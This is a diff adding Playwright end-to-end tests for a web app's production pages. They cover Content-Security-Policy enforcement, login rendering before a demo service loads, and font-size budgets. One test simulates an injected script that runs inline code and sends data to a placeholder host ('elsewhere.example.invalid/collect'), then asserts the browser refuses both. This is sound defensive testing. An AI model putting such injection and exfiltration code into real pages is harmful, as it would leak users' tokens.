@@ -1,0 +1,95 @@
+import type { Page } from '@playwright/test';
+import { CSP_VIOLATION, expect, type Lang, signIn, test, texts, useLanguage } from './fixtures';
+
+test.describe('the production page', () => {
+  test('runs under its Content-Security-Policy, and a refusal fails the test', async ({
+    page,
+    pageErrors,
+  }) => {
+    await page.goto('/login');
+    const policy = await page
+      .locator('meta[http-equiv="Content-Security-Policy"]')
+      .getAttribute('content');
+    expect(policy).toContain("script-src 'self'");
+
+    // What an injected script would try: run inline code, send the tokens elsewhere.
+    const outcome = await page.evaluate(async () => {
+      const script = document.createElement('script');
+      script.textContent = 'window.__injected = true';
+      document.head.append(script);
+      const sent = await fetch('https://elsewhere.example.invalid/collect').then(
+        () => 'sent',
+        () => 'refused',
+      );
+      return { ran: (window as { __injected?: boolean }).__injected === true, sent };
+    });
+    expect(outcome).toEqual({ ran: false, sent: 'refused' });
+    await expect
+      .poll(() => pageErrors.filter((e) => e.startsWith(CSP_VIOLATION)).length)
+      .toBeGreaterThanOrEqual(2);
+    // The refusals were this test's point (the browser logs them too); anything else still
+    // fails it.
+    const refusal = (e: string) =>
+      e.startsWith(CSP_VIOLATION) || e.includes('Content Security Policy');
+    pageErrors.splice(0, pageErrors.length, ...pageErrors.filter((e) => !refusal(e)));
+  });
+
+  test('draws the first screen before the demo service is up; requests wait for it', async ({
+    page,
+  }) => {
+    const t = texts('en');
+    await useLanguage(page, 'en');
+    let release!: () => void;
+    const held = new Promise<void>((r) => (release = r));
+    await page.route('**/assets/browser-*.js', async (route) => {
+      await held;
+      await route.continue();
+    });
+    await page.goto('/login');
+    await expect(page.getByRole('heading', { name: t('auth.loginTitle') })).toBeVisible();
+    await page.getByLabel(t('auth.identifierLabel')).fill('0500000001');
+    await page.getByRole('button', { name: t('auth.sendOtp') }).click();
+    await page.waitForTimeout(300);
+    await expect(page).toHaveURL(/\/login$/);
+    release();
+    await expect(page).toHaveURL(/\/verify$/);
+  });
+});
+
+/** The bytes of the font files the page fetched, once its fonts have settled. */
+async function fontBytes(page: Page): Promise<number> {
+  await page.waitForLoadState('networkidle');
+  return page.evaluate(async () => {
+    await document.fonts.ready;
+    return performance
+      .getEntriesByType('resource')
+      .filter((e) => e.name.endsWith('.woff2'))
+      .reduce((sum, e) => sum + (e as PerformanceResourceTiming).encodedBodySize, 0);
+  });
+}
+
+// kB of 1000 bytes. Each face covers only its script, so Arabic text fetches no Latin
+// letters for its spaces and digits.
+const FONT_BUDGETS: { lang: Lang; page: 'login' | 'dashboard'; kB: number }[] = [
+  { lang: 'ar', page: 'login', kB: 90 },
+  { lang: 'ar', page: 'dashboard', kB: 100 },
+  { lang: 'en', page: 'dashboard', kB: 100 },
+];
+
+for (const { lang, page: which, kB } of FONT_BUDGETS) {
+  test(`the ${which} in ${lang} fetches at most ${kB} kB of fonts`, async ({ page }) => {
+    await useLanguage(page, lang);
+    if (which === 'dashboard') {
+      await signIn(page, lang);
+      // A cold start of a signed-in user: the session stays, the fonts come anew.
+      const cdp = await page.context().newCDPSession(page);
+      await cdp.send('Network.clearBrowserCache');
+      await page.reload();
+    } else {
+      await page.goto('/login');
+    }
+    const bytes = await fontBytes(page);
+    expect(bytes).toBeGreaterThan(0);
+    expect(bytes).toBeLessThanOrEqual(kB * 1000);
+  });
+}
